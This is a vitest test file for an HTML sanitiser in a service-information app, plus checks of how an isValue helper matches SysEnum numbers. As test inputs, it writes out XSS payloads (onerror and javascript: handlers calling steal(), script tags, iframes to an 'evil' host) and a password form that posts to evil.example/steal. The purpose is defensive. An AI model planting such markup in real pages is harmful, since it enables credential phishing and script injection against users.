/*
 * Checks what service markup still contains after setHTML and sanitizeHTML, and how isValue
 * compares a service field with a SysEnum number. The markup cases look at the resulting DOM and
 * its serialised form, so they hold for the outcome and not for the way a sanitiser reaches it.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHTML, setHTML } from './html';
import { isValue, SysEnum } from '../../../contract/sysenum';

describe('service markup', () => {
  it('keeps formatting and pictures, drops scripts, handlers and script links', () => {
    const el = document.createElement('div');
    setHTML(
      el,
      '<p style="color:red">办理须知<br><b>1.</b> 带好行驶证</p><img src="http://x/a.png" onerror="steal()"><a href="javascript:steal()">x</a><script>steal()</script><iframe src="http://evil"></iframe>',
    );
    expect(el.querySelector('b')?.textContent).toBe('1.');
    expect(el.querySelector('img')?.getAttribute('src')).toBe('http://x/a.png');
    expect(el.innerHTML).not.toMatch(/onerror|javascript:|<script|<iframe/);
  });

  // Each row gives a label, the markup and a pattern that must not survive. Having "evil" in a
  // pattern also catches an address left behind in some attribute.
  it.each([
    ['a password form', '<form action="https://evil.example/steal" method="post">账号<input name="u"><input type="password" name="p"><button>登录</button></form>', /<form|<input|<button|evil/],
    ['controls outside a form', '<select><option>1</option></select><textarea>x</textarea><label>y</label>', /<select|<option|<textarea|<label/],
    ['frames and objects', '<iframe srcdoc="<b>x</b>"></iframe><frameset><frame src="http://evil"></frameset><object data="http://evil/x.swf"></object><embed src="http://evil/x">', /<iframe|<frame|<object|<embed|evil/],
    ['an SVG with a form inside', '<svg><foreignObject><form><input></form></foreignObject></svg>', /<svg|<form|<input|foreignObject/i],
  ])('drops %s, keeping its text', (_label, markup, dropped) => {
    const el = document.createElement('div');
    // The unwanted markup sits between ordinary paragraphs, so a sanitiser that swallows its
    // neighbours fails too.
    setHTML(el, `<p>通知</p>${markup}<p><a href="https://m.example.cn/a">详情</a><img src="https://m.example.cn/b.png"></p>`);
    expect(el.innerHTML).not.toMatch(dropped);
    expect(el.querySelector('a')?.getAttribute('href')).toBe('https://m.example.cn/a');
    expect(el.querySelector('img')?.getAttribute('src')).toBe('https://m.example.cn/b.png');
    expect(el.textContent).toContain('通知');
  });

  // Null and undefined become empty text, not the words "null" or "undefined"; a number is shown
  // as its digits.
  it.each([
    [null, ''],
    [undefined, ''],
    [42, '42'],
  ])('turns %j into %j', (value, expected) => {
    expect(sanitizeHTML(value)).toBe(expected);
  });
});

describe('SysEnum values', () => {
  // Numeric strings match, even with spaces around them. Empty text and null must not equal 0,
  // though Number() turns both into 0, and "2x" must not pass as a number the way parseInt would
  // read it.
  it.each([
    [5, SysEnum.CarExamineStatus.Finish, true],
    ['5', SysEnum.CarExamineStatus.Finish, true],
    [' 7 ', SysEnum.LearnDriveStatus.WaitToPayMakeUp, true],
    ['', 0, false],
    [null, 0, false],
    [undefined, 2, false],
    ['2x', SysEnum.PayWay.Ali, false],
  ])('%j holds %i: %s', (field, value, expected) => {
    expect(isValue(field, value)).toBe(expected);
  });
});
